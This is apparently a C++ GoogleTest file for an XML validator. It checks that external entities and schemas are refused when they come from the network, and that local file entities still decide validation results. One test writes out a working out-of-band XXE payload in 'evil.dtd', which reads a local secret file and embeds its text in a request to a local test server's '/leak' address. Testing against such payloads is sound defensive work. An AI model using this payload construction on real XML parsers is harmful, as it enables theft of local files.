// What a validated document names is outside input: entities are read from
// local files only, and nothing of a local file reaches the network.
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <memory>
#include <string>
#include <vector>

#include "foundation/StringConvert.h"
#include "platform/WinInetBinInputStream.h"
#include "tests/support/TestHttpServer.h"
#include "tests/xml/XMLTestSupport.h"
#include "xml/validators/LXercesValidator.h"

namespace {

const std::string kXsiAttribute = "xmlns:xsi='http://www.w3.org/2001/XMLSchema-instance'";

// A schema whose root "r" holds one of two words, so that a value read from
// an entity shows in the verdict.
constexpr const char* kWordSchema =
    "<xs:schema xmlns:xs='http://www.w3.org/2001/XMLSchema'><xs:element name='r'>"
    "<xs:simpleType><xs:restriction base='xs:string'><xs:enumeration value='yes'/>"
    "<xs:enumeration value='no'/></xs:restriction></xs:simpleType></xs:element></xs:schema>";

// The net accessor is installed for every test, so a refused address is the result of a rule and
// not of a missing network layer.
class XMLEntitySafetyTest : public XMLFileTest {
protected:
  void SetUp() override {
    XMLFileTest::SetUp();
    platform::InstallWinInetNetAccessor();
  }

  static std::unique_ptr<LValidateResults> Validate(const std::u16string& path) {
    LXercesValidator validator;
    validator.SetSAXMode(true);
    EXPECT_TRUE(validator.Initialize(nullptr, nullptr, false));
    LValidateRequest request;
    request.path = path;
    return validator.Validate(request);
  }

  // Searches the findings only, not the general text, so a refusal has to be reported as a finding
  // of its own to count.
  static bool Names(const LValidateResults& results, const std::string& text) {
    const std::u16string wanted = Utf8ToUtf16(text);
    for (const auto& f : results.findings)
      if (f->description.find(wanted) != std::u16string::npos) return true;
    return false;
  }

  static std::string Describe(const LValidateResults& results) {
    std::string all = Utf16ToUtf8(results.general);
    for (const auto& f : results.findings) all += "\n" + Utf16ToUtf8(f->description);
    return all;
  }
};

TEST_F(XMLEntitySafetyTest, EntitiesNeverComeFromTheNetwork) {
  const std::string secret = folder_.Write("secret.txt", "TOPSECRET");
  chmod(secret.c_str(), 0600);
  Write("site/s.xsd", kWordSchema);
  Write("site/word.ent", "<!ENTITY word 'yes'>");
  // Only the 'site' folder is served. The "--record" option goes with the Requests() call at the
  // end, which lists what was asked for.
  testsupport::TestHttpServer server({"--files", root_ + "/site", "--record"});
  ASSERT_TRUE(server.running());
  // The digit added to this address tells which declaration caused a request. In evil.dtd,
  // %secret; stands for the local file, and expanding %define; declares 'send' with the file's
  // text in its address. '&#37;' is a character reference for '%', so that inner declaration comes
  // into being only on expansion. %build; puts the same text into the entity 'where', which the
  // document uses as its schema location. Parameter entities inside an entity's value are allowed
  // only in the external subset, so this has to be a DTD file.
  const std::string leak = server.Url("/leak");
  // The DTD of the DOCTYPE may come from the server; what it declares may not.
  Write("site/evil.dtd", "<!ENTITY % secret SYSTEM 'file://" + secret +
                             "'>\n"
                             "<!ENTITY % define \"<!ENTITY &#37; send SYSTEM '" +
                             leak +
                             "2?%secret;'>\">\n"
                             "%define;\n%send;\n"
                             "<!ENTITY % build \"<!ENTITY where '" +
                             leak + "3?%secret;'>\">\n%build;\n");
  const std::string schema = "xsi:noNamespaceSchemaLocation='" + server.Url("/files/s.xsd") + "'";
  struct Case {
    const char* name;
    std::string text;
    std::string refused;  // named in a finding
  };
  // The last document would be valid by its content and takes nothing remote into an entity.
  // Having read the local word.ent is enough for its http schema to be refused.
  const std::vector<Case> cases = {
      {"general entity from a URL",
       "<!DOCTYPE r [<!ENTITY x SYSTEM '" + leak + "1'>]><r " + kXsiAttribute + " " + schema +
           ">&x;</r>",
       leak + "1"},
      {"parameter entity from a URL in the internal subset",
       "<!DOCTYPE r [<!ENTITY % p SYSTEM '" + leak + "4'>%p;]><r " + kXsiAttribute + " " + schema +
           ">yes</r>",
       leak + "4"},
      {"remote DTD sending a local file",
       "<!DOCTYPE r SYSTEM '" + server.Url("/files/evil.dtd") + "'><r " + kXsiAttribute +
           " xsi:noNamespaceSchemaLocation='&where;'>yes</r>",
       leak + "2?TOPSECRET"},
      // The schema location could have been built from the entity's text.
      {"local entity, then a remote schema",
       "<!DOCTYPE r [<!ENTITY % w SYSTEM 'word.ent'>%w;]><r " + kXsiAttribute + " " + schema +
           ">yes</r>",
       server.Url("/files/s.xsd")},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    // Each case overwrites the same file. It lies in 'site' so that the relative name 'word.ent'
    // resolves to the file beside it.
    auto results = Validate(Write("site/doc.xml", c.text));
    ASSERT_TRUE(results);
    EXPECT_FALSE(results->valid) << Describe(*results);
    // An invalid result could have other causes, so the finding must also name the refused
    // address. In the third case that address holds TOPSECRET, which shows that the file was read
    // and the request stopped afterwards.
    EXPECT_TRUE(Names(*results, c.refused)) << Describe(*results);
  }
  // Only what the documents name as their DTD and schema was asked for.
  for (const std::string& request : server.Requests()) {
    SCOPED_TRACE(request);
    // A request that carried the file's text would show here as a path beginning with /leak2 or
    // /leak3.
    EXPECT_EQ(request.find("/leak"), std::string::npos);
    EXPECT_TRUE(request == "GET /files/evil.dtd" || request == "GET /files/s.xsd");
  }
}

TEST_F(XMLEntitySafetyTest, LocalEntitiesKeepTheirVerdicts) {
  Write("s.xsd", kWordSchema);
  Write("yes.txt", "yes");
  Write("maybe.txt", "maybe");
  // This makes a chain of two local files: the document reads decl.ent, which declares 'word', and
  // 'word' in turn reads yes.txt.
  Write("decl.ent", "<!ENTITY word SYSTEM 'yes.txt'>");
  const std::string schema = kXsiAttribute + " xsi:noNamespaceSchemaLocation='s.xsd'";
  struct Case {
    std::string text;
    bool valid;
  };
  // 'maybe' is not among the schema's words, so the second case shows that the entity's text
  // really reaches validation instead of being dropped. The last case names the file by an
  // absolute file URL rather than a relative name.
  const Case cases[] = {
      {"<!DOCTYPE r [<!ENTITY w SYSTEM 'yes.txt'>]><r " + schema + ">&w;</r>", true},
      {"<!DOCTYPE r [<!ENTITY w SYSTEM 'maybe.txt'>]><r " + schema + ">&w;</r>", false},
      {"<!DOCTYPE r [<!ENTITY % d SYSTEM 'decl.ent'>%d;]><r " + schema + ">&word;</r>", true},
      {"<!DOCTYPE r [<!ENTITY w SYSTEM 'file://" + root_ + "/yes.txt'>]><r " + schema + ">&w;</r>",
       true},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.text);
    auto results = Validate(Write("doc.xml", c.text));
    ASSERT_TRUE(results);
    // The run must complete even for the invalid case: the verdict has to come from the value, not
    // from an entity that was refused.
    EXPECT_TRUE(results->done) << Describe(*results);
    EXPECT_EQ(results->valid, c.valid) << Describe(*results);
  }
}

}  // namespace
